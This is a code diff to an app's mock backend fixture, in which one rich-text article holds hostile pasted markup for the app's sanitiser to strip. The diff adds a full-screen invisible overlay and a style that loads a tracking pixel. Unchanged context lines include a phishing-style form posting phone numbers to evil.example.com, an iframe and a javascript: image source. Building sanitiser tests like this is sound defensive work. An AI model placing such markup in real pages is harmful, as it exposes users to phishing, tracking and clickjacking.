@@ -2,7 +2,7 @@
  * The backend's rich-text articles by `aid`: agreements, notices and
  * introductions. Article 4 carries pictures; article 5 carries markup pasted
  * from an editor that the app must strip (a script, handlers, a frame, a form,
- * javascript: links).
+ * javascript: links, styles that lay a layer over the app or fetch an address).
  */
 import { defineState, endpoint, fail, ok } from '../core'
 
@@ -76,6 +76,9 @@ const articles = defineState('articles', (): Record<number, Article> => ({
       '<iframe src="https://ads.example.com/banner"></iframe>' +
       '<form action="https://evil.example.com/collect"><input name="mobile" placeholder="输入手机号领取优惠券"><button>领取</button></form>' +
       '<p><img src="javascript:alert(2)" alt="坏图片"></p>' +
+      // styles an editor lets through: a layer over the whole app, a tracking address, a shifted block
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background-color:rgba(0,0,0,0.01)">领取优惠</div>' +
+      '<p style="background-image:url(https://track.example.com/pixel.png);margin-top:-200px;color:#666">更多活动敬请期待。</p>' +
       p('活动时间：2024年6月1日至8月31日，最终解释权归 Tovana 所有。'),
   },
   8: {
